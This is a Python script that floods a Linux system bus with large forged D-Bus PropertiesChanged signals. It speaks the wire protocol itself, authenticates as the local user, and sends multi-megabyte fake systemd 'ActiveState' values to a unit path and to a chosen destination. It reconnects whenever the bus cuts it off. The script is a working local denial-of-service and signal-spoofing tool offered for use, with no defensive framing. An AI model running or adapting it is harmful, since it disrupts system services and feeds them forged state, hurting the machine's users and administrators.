"""Floods the system bus with large PropertiesChanged signals, as any local account may: to
a unit's object path (broadcast) and to a named destination, for a given time. Speaks the
D-Bus wire protocol itself (no bindings needed), and never reads what the bus sends back.

    python3 bus_flood.py SECONDS OBJECT_PATH DESTINATION [PAYLOAD_BYTES]
"""

import os
import socket
import struct
import sys
import time

SOCKET = "/run/dbus/system_bus_socket"


class Writer:
    def __init__(self):
        self.b = bytearray()

    def pad(self, n):
        self.b += b"\0" * ((-len(self.b)) % n)

    def byte(self, v):
        self.b.append(v)

    def u32(self, v):
        self.pad(4)
        self.b += struct.pack("<I", v)

    def string(self, v):
        data = v.encode() if isinstance(v, str) else v
        self.u32(len(data))
        self.b += data + b"\0"

    def signature(self, v):
        data = v.encode()
        self.b.append(len(data))
        self.b += data + b"\0"


def message(kind, serial, fields, signature="", body=b""):
    """A little-endian message; fields are (code, type, value) header fields."""
    w = Writer()
    w.b += b"l" + bytes([kind, 0, 1])
    w.u32(len(body))
    w.u32(serial)
    w.u32(0)  # the header fields' length, set below
    w.pad(8)
    start = len(w.b)
    if signature:
        fields = fields + [(8, "g", signature)]
    for code, typ, value in fields:
        w.pad(8)
        w.byte(code)
        w.signature(typ)
        if typ == "g":
            w.signature(value)
        else:
            w.string(value)
    struct.pack_into("<I", w.b, 12, len(w.b) - start)
    w.pad(8)
    return bytes(w.b) + body


def properties_changed(payload):
    """The body of PropertiesChanged (sa{sv}as): one property holding payload."""
    w = Writer()
    w.string("org.freedesktop.systemd1.Unit")
    w.u32(0)
    length_at = len(w.b) - 4
    w.pad(8)
    start = len(w.b)
    w.pad(8)
    w.string("ActiveState")
    w.signature("s")
    w.string(payload)
    struct.pack_into("<I", w.b, length_at, len(w.b) - start)
    w.u32(0)  # no invalidated properties
    return bytes(w.b)


def connect():
    s = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)
    s.connect(SOCKET)
    s.sendall(b"\0AUTH EXTERNAL " + str(os.getuid()).encode().hex().encode() + b"\r\n")
    reply = b""
    while not reply.endswith(b"\r\n"):
        chunk = s.recv(256)
        if not chunk:
            raise SystemExit("the bus closed the connection during authentication")
        reply += chunk
    if not reply.startswith(b"OK"):
        raise SystemExit(f"the bus refused the authentication: {reply!r}")
    s.sendall(b"BEGIN\r\n")
    s.sendall(message(1, 1, [(1, "o", "/org/freedesktop/DBus"), (2, "s", "org.freedesktop.DBus"),
                             (3, "s", "Hello"), (6, "s", "org.freedesktop.DBus")]))
    return s


def main():
    seconds, path, destination = float(sys.argv[1]), sys.argv[2], sys.argv[3]
    size = int(sys.argv[4]) if len(sys.argv) > 4 else 4 << 20
    body = properties_changed(b"x" * size)
    base = [(1, "o", path), (2, "s", "org.freedesktop.DBus.Properties"),
            (3, "s", "PropertiesChanged")]
    deadline = time.monotonic() + seconds
    sent = 0
    serial = 2
    s = connect()
    while time.monotonic() < deadline:
        for fields in (base, base + [(6, "s", destination)]):
            try:
                s.sendall(message(4, serial, fields, "sa{sv}as", body))
                sent += 1
            except OSError:
                s.close()  # the bus let this connection go: make another
                s = connect()
            serial += 1
    print(f"sent {sent} signals of {size} bytes")


if __name__ == "__main__":
    main()
